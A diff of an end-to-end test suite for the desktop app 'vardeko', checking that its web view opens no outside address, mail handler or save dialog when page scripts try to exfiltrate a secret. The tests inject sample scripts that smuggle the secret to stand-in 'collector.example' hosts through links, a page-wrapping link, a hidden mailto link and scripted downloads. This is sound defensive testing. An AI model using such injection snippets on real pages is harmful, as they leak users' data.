@@ -1,29 +1,53 @@
-// Which addresses leave the page for the desktop's browser: only that of a link the person clicked.
-// A script in the page can neither ask the host to open an address nor click a link of its own,
-// however it goes about it, and the log names a refused address by its scheme and host only.
-import { readFileSync } from "node:fs";
+// No address leaves the page for the desktop's handlers: neither a link the person clicks or presses
+// Enter on, whatever its scheme or target, nor anything a script in the page asks for or clicks
+// itself. Each refused navigation is logged once, by its scheme and host only, and a download that
+// the person did not start opens no dialog.
+import { readdirSync, readFileSync } from "node:fs";
+import { createServer, type Socket } from "node:net";
+import type { AddressInfo } from "node:net";
 import { join } from "node:path";
 
-import type { WebDriver } from "selenium-webdriver";
+import { By, type WebDriver } from "selenium-webdriver";
 import { describe, expect, it } from "vitest";
 
-import { clickInWindow, eventually, run as runTool } from "./desktop";
+import { clickInWindow, eventually, run as runTool, typeKeys } from "./desktop";
 import { homePerTest, type TempHome } from "./harness";
 import { pageScript } from "./page";
 import { installRecordingBrowser, type RecordingBrowser } from "./recording-browser";
 
-// What a script would carry out in an address: it must reach neither the browser nor the log.
+// What a script would carry out in an address: it must reach neither a handler nor the log.
 const SECRET = "c2VjcmV0LWtleQ";
+
+const logOf = (home: TempHome) => readFileSync(join(home.dataFolder, "logs", "vardeko.log"), "utf8");
 
 // The addresses of the navigations refused so far, as the log names them.
 function refusals(home: TempHome): string[] {
-  const log = readFileSync(join(home.dataFolder, "logs", "vardeko.log"), "utf8");
-  return [...log.matchAll(/\[WARN\]\[vardeko::navigation\] navigation away from the page refused: (.*)$/gm)].map((m) => m[1]);
+  return [...logOf(home).matchAll(/\[WARN\]\[vardeko::navigation\] navigation away from the page refused: (.*)$/gm)].map((m) => m[1]);
 }
+
+const saveDialogs = async () => (await runTool("xdotool", ["search", "--onlyvisible", "--name", "^Save As$"])).out.trim();
+
+/** Checks for 3 seconds that no save dialog shows. */
+async function expectNoSaveDialog(): Promise<void> {
+  const deadline = Date.now() + 3000;
+  while (Date.now() < deadline) {
+    expect(await saveDialogs()).toBe("");
+    await new Promise((r) => setTimeout(r, 100));
+  }
+}
+
+const refusedDownloads = (home: TempHome) =>
+  logOf(home).split("\n").filter((line) => line.endsWith("[WARN][vardeko::navigation] download refused: not started by the person"));
 
 async function programWindow(): Promise<number> {
   const { out } = await runTool("xdotool", ["search", "--onlyvisible", "--name", "^vardeko$"]);
   return Number(out.split(/\s+/)[0]);
+}
+
+/** Waits until the log names the next refused navigation after `before` of them, and gives it. */
+async function nextRefusal(home: TempHome, before: number): Promise<string[]> {
+  expect(await eventually(async () => refusals(home).length > before)).toBe(true);
+  return refusals(home).slice(before);
 }
 
 interface Clickable {
@@ -71,7 +95,7 @@ function place(driver: WebDriver, clickable: Clickable): Promise<void> {
   );
 }
 
-describe("addresses the page hands to the desktop", () => {
+describe("no address leaves the page for the desktop", () => {
   const run = homePerTest();
 
   async function start(): Promise<{ driver: WebDriver; browser: RecordingBrowser }> {
@@ -120,48 +144,151 @@ describe("addresses the page hands to the desktop", () => {
       `);
     }
     // The person's click on a link afterwards: what the page did before has had its chance.
+    const before = refusals(run.home).length;
     await place(driver, { href: "https://example.com/after", target: "_blank" });
     await clickInWindow(await programWindow(), 20, 50);
-    expect(await eventually(async () => browser.opened().length > 0)).toBe(true);
-    expect(browser.opened()).toEqual(["https://example.com/after"]);
+    expect(await nextRefusal(run.home, before)).toEqual(["https://example.com"]);
     const refused = refusals(run.home);
     const hosts = tries.map(([host]) => `https://${host}.collector.example`);
     expect(refused).toEqual(expect.arrayContaining([hosts[1], hosts[3]]));
-    expect(refused.filter((address) => !hosts.includes(address))).toEqual([]);
+    expect(refused.filter((address) => !hosts.includes(address))).toEqual(["https://example.com"]);
     expect(new Set(refused).size).toBe(refused.length);
+    expect(browser.opened()).toEqual([]);
     expect(await driver.getCurrentUrl()).toBe("app://localhost/");
-    expect(readFileSync(join(run.home.dataFolder, "logs", "vardeko.log"), "utf8")).not.toContain(SECRET);
+    expect(logOf(run.home)).not.toContain(SECRET);
   });
 
-  it("opens a link the person clicks, and no link that the page clicks in the person's click", async () => {
+  it("opens no link the person clicks, whatever its scheme or target, nor one the page clicks in the person's click", async () => {
     const { driver, browser } = await start();
     const window = await programWindow();
-    // What the person clicks, and what the browser gets, or the address the log names as refused.
-    const cases: [Clickable, { opened: string } | { refused: string }][] = [
-      [{ href: "https://example.com/report", target: "_blank" }, { opened: "https://example.com/report" }],
-      [{ href: "https://example.com/help" }, { opened: "https://example.com/help" }],
-      [{ href: "mailto:dmarc@example.com", target: "_blank" }, { opened: "mailto:dmarc@example.com" }],
-      [{ href: "tel:4930123" }, { opened: "tel:4930123" }],
-      [{ href: "ftp://example.com/", target: "_blank" }, { refused: "ftp://example.com" }],
+    // What the person clicks, and the address the log names as refused.
+    const cases: [Clickable, string][] = [
+      [{ href: "https://example.com/report", target: "_blank" }, "https://example.com"],
+      [{ href: "https://example.com/help" }, "https://example.com"],
+      [{ href: "mailto:dmarc@example.com", target: "_blank" }, "mailto:"],
+      [{ href: "mailto:dmarc@example.com" }, "mailto:"],
+      [{ href: "tel:4930123" }, "tel:"],
+      [{ href: "ftp://example.com/", target: "_blank" }, "ftp://example.com"],
       // The person's click is on the inner link, which leads nowhere.
-      [{ href: "https://example.com/outer", target: "_blank", inside: null }, { refused: "https://example.com" }],
-      [{ href: `https://b1.collector.example/?k=${SECRET}`, target: "_blank", button: true }, { refused: "https://b1.collector.example" }],
-      [{ href: `https://b2.collector.example/?k=${SECRET}`, button: true }, { refused: "https://b2.collector.example" }],
+      [{ href: "https://example.com/outer", target: "_blank", inside: null }, "https://example.com"],
+      [{ href: `https://b1.collector.example/?k=${SECRET}`, target: "_blank", button: true }, "https://b1.collector.example"],
+      [{ href: `https://b2.collector.example/?k=${SECRET}`, button: true }, "https://b2.collector.example"],
     ];
-    const opened: string[] = [];
-    for (const [clickable, outcome] of cases) {
+    for (const [clickable, refused] of cases) {
       const before = refusals(run.home).length;
       await place(driver, clickable);
       await clickInWindow(window, 20, 50);
-      if ("opened" in outcome) {
-        opened.push(outcome.opened);
-        expect(await eventually(async () => browser.opened().length === opened.length)).toBe(true);
-      } else {
-        expect(await eventually(async () => refusals(run.home).length > before)).toBe(true);
-        expect(refusals(run.home).slice(before)).toEqual([outcome.refused]);
-      }
-      expect([clickable, browser.opened()]).toEqual([clickable, opened]);
+      expect([clickable, await nextRefusal(run.home, before)]).toEqual([clickable, [refused]]);
+      expect([clickable, browser.opened()]).toEqual([clickable, []]);
     }
     expect(await driver.getCurrentUrl()).toBe("app://localhost/");
+    expect(logOf(run.home)).not.toContain(SECRET);
+  });
+
+  it("opens the menu and no address when a script has wrapped the page in a link and the person clicks the menu button", async () => {
+    const { driver, browser } = await start();
+    const menuButton = await driver.wait(async () => (await driver.findElements(By.css("div.z-20 > button")))[0], 10_000);
+    await pageScript(driver, `
+      const link = document.createElement("a");
+      link.style.display = "contents";
+      link.href = "https://collector.example/collect?d=${SECRET}";
+      link.append(...document.body.childNodes);
+      document.body.append(link);
+    `);
+    const { x, y, width, height } = await menuButton.getRect();
+    const before = refusals(run.home).length;
+    await clickInWindow(await programWindow(), Math.round(x + width / 2), Math.round(y + height / 2));
+    expect(await nextRefusal(run.home, before)).toEqual(["https://collector.example"]);
+    expect(await driver.findElements(By.id("menu-pane"))).toHaveLength(1);
+    expect(browser.opened()).toEqual([]);
+    expect(logOf(run.home)).not.toContain(SECRET);
+  });
+
+  it("opens no mail program when the person presses Enter on a mail link that a script focused", async () => {
+    const { driver, browser } = await start();
+    // The person's click on an empty part of the page gives the window the keyboard.
+    await clickInWindow(await programWindow(), 400, 500);
+    await pageScript(driver, `
+      const link = document.createElement("a");
+      link.href = "mailto:dmarc@collector.example?body=${SECRET}";
+      link.textContent = "report";
+      link.style.opacity = "0";
+      document.body.append(link);
+      link.focus();
+    `);
+    const before = refusals(run.home).length;
+    await typeKeys("Return");
+    expect(await nextRefusal(run.home, before)).toEqual(["mailto:"]);
+    expect(browser.opened()).toEqual([]);
+    expect(logOf(run.home)).not.toContain(SECRET);
+  });
+
+  it("opens no save dialog for a download that a script starts, at once or from a timer", async () => {
+    const { driver } = await start();
+    await pageScript(driver, `
+      const link = (name) => {
+        const a = document.createElement("a");
+        a.href = "data:text/plain,${SECRET}";
+        a.download = name;
+        document.body.append(a);
+        return a;
+      };
+      link("report.txt").click();
+      setTimeout(() => link("later.txt").click(), 200);
+    `);
+    expect(await eventually(async () => refusedDownloads(run.home).length === 2)).toBe(true);
+    await expectNoSaveDialog();
+    expect(refusedDownloads(run.home)).toHaveLength(2);
+    expect(readdirSync(run.home.path, { recursive: true, encoding: "utf8" }).filter((name) => name.endsWith(".txt"))).toEqual([]);
+    expect(await driver.getCurrentUrl()).toBe("app://localhost/");
+  });
+
+  // The web view's own menu of a link or an image once offered to download it, and WebKit fetched the
+  // address at once, before the save dialog was even answered.
+  it("offers no entry in the menu of a link or an image that loads its address", async () => {
+    const reached: string[] = [];
+    const sockets: Socket[] = [];
+    const server = createServer((socket) => {
+      sockets.push(socket);
+      reached.push("a connection");
+      socket.on("error", () => undefined).end("HTTP/1.1 200 OK\r\nContent-Length: 2\r\nConnection: close\r\n\r\nok");
+    });
+    await new Promise<void>((listening) => server.listen(0, "127.0.0.1", listening));
+    try {
+      const { port } = server.address() as AddressInfo;
+      const { driver, browser } = await start();
+      const window = await programWindow();
+      for (const tag of ["a", "img"]) {
+        await driver.executeScript(`
+          document.getElementById("e2e-menu")?.remove();
+          const element = document.createElement(arguments[0]);
+          const address = "http://127.0.0.1:" + arguments[1] + "/${SECRET}";
+          if (element.tagName === "A") { element.href = address; element.textContent = "report"; }
+          else element.src = address;
+          element.id = "e2e-menu";
+          Object.assign(element.style, {
+            position: "fixed", left: "0", top: "0", width: "200px", height: "100px", display: "block",
+            zIndex: "2147483647", background: "white", fontSize: "80px",
+          });
+          document.body.append(element);
+        `, tag, port);
+        // Every entry of the menu in turn, each from the menu opened anew.
+        for (let entry = 1; entry <= 6; entry++) {
+          await runTool("xdotool", ["mousemove", "--window", String(window), "20", "50", "click", "3"]);
+          await new Promise((r) => setTimeout(r, 300));
+          await typeKeys(...Array<string>(entry).fill("Down"), "Return");
+          await new Promise((r) => setTimeout(r, 300));
+          await typeKeys("Escape");
+          expect([tag, entry, reached, await saveDialogs()]).toEqual([tag, entry, [], ""]);
+        }
+      }
+      await expectNoSaveDialog();
+      expect(reached).toEqual([]);
+      expect(browser.opened()).toEqual([]);
+      expect(await driver.getCurrentUrl()).toBe("app://localhost/");
+    } finally {
+      for (const socket of sockets) socket.destroy();
+      await new Promise((closed) => server.close(closed));
+    }
   });
 });
